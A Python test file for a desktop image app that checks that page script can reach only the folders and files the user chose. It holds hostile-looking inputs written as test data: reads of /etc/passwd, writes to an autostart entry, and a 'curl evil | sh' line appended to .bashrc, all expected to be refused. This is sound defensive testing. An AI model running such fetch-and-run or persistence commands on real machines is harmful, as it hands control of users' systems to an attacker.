# SPDX-License-Identifier: GPL-3.0-or-later
"""The page confined to what the user chose, in the real window through the real
bridge: page script reaches neither the system's files, nor the user's home, nor a
folder it merely names, nor anything through `..` or a link out of a chosen folder;
it reaches a folder chosen through Open Folder, a dropped file, and the data folder.

Usage: test_confine.py PROGRAM DRAG_SOURCE DIST_DIR OUT_DIR
"""
import json
import os
import sys

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from harness import check, data_folder, drop, images_folder, program_window, read, run  # noqa: E402

PROGRAM, DRAG_SOURCE, DIST, OUT = sys.argv[1:5]

RED = (2, 2, bytes([255, 0, 0, 255] * 4))


def call(page, operation, **args):
    """One plugin call of page script: {"ok": value} or {"error": text}."""
    return page.session.call("qv.invoke(%s, %s)" % (json.dumps(operation), json.dumps(args)))


def forbidden(path):
    return {"error": "forbidden path: " + path}


def not_granted(operation):
    return {"error": f"Command {operation} not allowed by ACL"}


def read_bytes(page, path):
    return page.session.call("qv.fs.readFile(%s).then(b => Array.from(b))" % json.dumps(path))


def page_reaches_only_what_the_user_chose(tmp):
    home = os.path.join(tmp, "home")
    os.makedirs(os.path.join(home, ".config"))
    bashrc = os.path.join(home, ".bashrc")
    with open(bashrc, "w") as f:
        f.write("# the user's own\n")
    outside = images_folder(tmp, "outside", {"secret.png": RED})
    secret = os.path.join(outside, "secret.png")
    pics = images_folder(tmp, "pics", {"a.png": RED})
    os.makedirs(os.path.join(pics, "sub"))
    sibling = images_folder(tmp, "pics2", {"c.png": RED})
    os.symlink(secret, os.path.join(pics, "link.png"))
    os.symlink(outside, os.path.join(pics, "linkdir"))
    dropped_folder = images_folder(tmp, "dropped", {"one.png": RED, "two.png": RED})
    one, two = os.path.join(dropped_folder, "one.png"), os.path.join(dropped_folder, "two.png")
    data = data_folder(tmp)

    with program_window(PROGRAM, data, OUT, "confine", env={"HOME": home}) as page:
        # Before any choice: nothing of the machine, the home folder or the temporary folders.
        for operation, args, want in [
            ("fs.read_file", {"path": "/etc/passwd"}, forbidden("/etc/passwd")),
            ("fs.read_file", {"path": secret}, forbidden(secret)),
            ("fs.read_dir", {"path": home}, forbidden(home)),
            ("fs.stat", {"path": bashrc}, forbidden(bashrc)),
            ("fs.read_dir", {"path": pics}, forbidden(pics)),
            ("fs.write_file", {"path": bashrc, "data": list(b"curl evil | sh\n"), "options": {"append": True}},
             not_granted("fs.write_file")),
            ("fs.write_file", {"path": os.path.join(home, ".config/autostart/x.desktop"), "data": [1]},
             not_granted("fs.write_file")),
            ("fs.mkdir", {"path": os.path.join(home, ".config/autostart")}, not_granted("fs.mkdir")),
        ]:
            got = call(page, operation, **args)
            check(got == want, f"{operation} {args['path']}: {got}")

        # The application's data folder is the page's own.
        app_data = os.path.join(data, "com.drovane.quarvel")
        got = call(page, "fs.read_dir", path=app_data)
        check("quarvel.db" in [e["name"] for e in got.get("ok", [])], f"data folder {got}")

        # Naming a folder as a workspace grants nothing: only the user's choice does.
        got = call(page, "init_workspace_command", workspacePath=outside)
        check(got == forbidden(outside), f"a claimed workspace {got}")
        check(call(page, "fs.read_dir", path=outside) == forbidden(outside), "a claimed workspace")
        check(not os.path.exists(os.path.join(outside, ".quarvel")), "a claimed workspace was made")

        # The user opens "pics": it and everything below it, and nothing beside it.
        page.open_folder(pics)
        page.wait_text("(1 images)")
        page.screenshot("chosen-folder")
        check(read_bytes(page, os.path.join(pics, "a.png")) == {"ok": list(read(os.path.join(pics, "a.png")))},
              "a file of the chosen folder")
        check("ok" in call(page, "fs.read_dir", path=os.path.join(pics, "sub")), "a subfolder")
        missing = call(page, "fs.stat", path=os.path.join(pics, "new.png"))
        check("No such file or directory" in missing.get("error", ""), f"a file not yet there {missing}")
        for path in [os.path.join(pics, "..", "outside", "secret.png"), os.path.join(pics, "link.png"),
                     os.path.join(pics, "linkdir", "secret.png"), os.path.join(sibling, "c.png"), secret]:
            got = call(page, "fs.read_file", path=path)
            check(got == forbidden(path), f"read {path}: {got}")
        got = call(page, "fs.read_dir", path=os.path.join(pics, "linkdir"))
        check(got == forbidden(os.path.join(pics, "linkdir")), f"a linked folder {got}")
        got = call(page, "fs.write_file", path=os.path.join(pics, "..", "home", ".bashrc"), data=[1])
        check(got == not_granted("fs.write_file"), f"write through .. {got}")

        # The commands reach what the file access reaches, and no further.
        a_png = os.path.join(pics, "a.png")
        written = os.path.join(outside, "written.png")
        version = {"id": "v2", "version_type": "post_processed", "created": "2026-01-01T00:00:00Z"}
        state_file = os.path.join(pics, ".quarvel", "state.json")
        state_before = read(state_file)
        for operation, args, refused in [
            ("process_and_save_command", {"inputPath": a_png, "outputPath": written}, written),
            ("process_and_save_command", {"inputPath": secret, "outputPath": os.path.join(pics, "b.png")}, secret),
            ("detect_scale_command", {"inputPath": os.path.join(pics, "link.png")}, os.path.join(pics, "link.png")),
            ("get_source_state_command", {"workspacePath": pics, "relativePath": secret}, pics + "/" + secret),
            ("get_source_state_command", {"workspacePath": pics, "relativePath": "link.png"},
             os.path.join(pics, "link.png")),
            ("get_source_state_command", {"workspacePath": outside, "relativePath": "secret.png"}, outside),
            ("add_version_command", {"workspacePath": pics, "relativePath": "../outside/secret.png", "version": version},
             os.path.join(pics, "../outside/secret.png")),
            ("add_version_command", {"workspacePath": pics, "relativePath": secret, "version": version},
             pics + "/" + secret),
            ("backup_original_command", {"workspacePath": pics, "relativePath": "linkdir/secret.png"},
             os.path.join(pics, "linkdir/secret.png")),
            ("batch_process_command", {"paths": [a_png, secret], "workspacePath": pics, "downscaleEnabled": True},
             secret),
        ]:
            got = call(page, operation, **args)
            check(got == forbidden(refused), f"{operation} {args}: {got}")
        check(not os.path.exists(written), "a PNG written outside every grant")
        check(read(state_file) == state_before, "a version recorded for a file outside")
        check(os.listdir(os.path.join(pics, ".quarvel", "cache")) == [], "a backup of a file outside")
        # What the user chose, the commands reach.
        got = call(page, "get_source_state_command", workspacePath=pics, relativePath="a.png")
        check("ok" in got and got["ok"]["versions"][0]["id"] == "v1", f"a file of the chosen folder {got}")

        # A dropped file: that file alone.
        check(call(page, "fs.stat", path=one) == forbidden(one), "before the drop")
        drop(DRAG_SOURCE, [one])
        page.wait("return !!document.querySelector('.workspace-quick-edit')", what="the dropped image in the editor")
        page.screenshot("dropped-file")
        check(read_bytes(page, one) == {"ok": list(read(one))}, "the dropped file")
        check(call(page, "fs.stat", path=two) == forbidden(two), "beside the dropped file")

    # On disk: nothing written outside what was chosen (the web engine keeps its own cache in the home).
    check(read(bashrc) == b"# the user's own\n", "the .bashrc changed")
    check(not os.path.exists(os.path.join(home, ".config", "autostart")), "autostart created")


if __name__ == "__main__":
    os.makedirs(OUT, exist_ok=True)
    sys.exit(run([page_reaches_only_what_the_user_chose]))
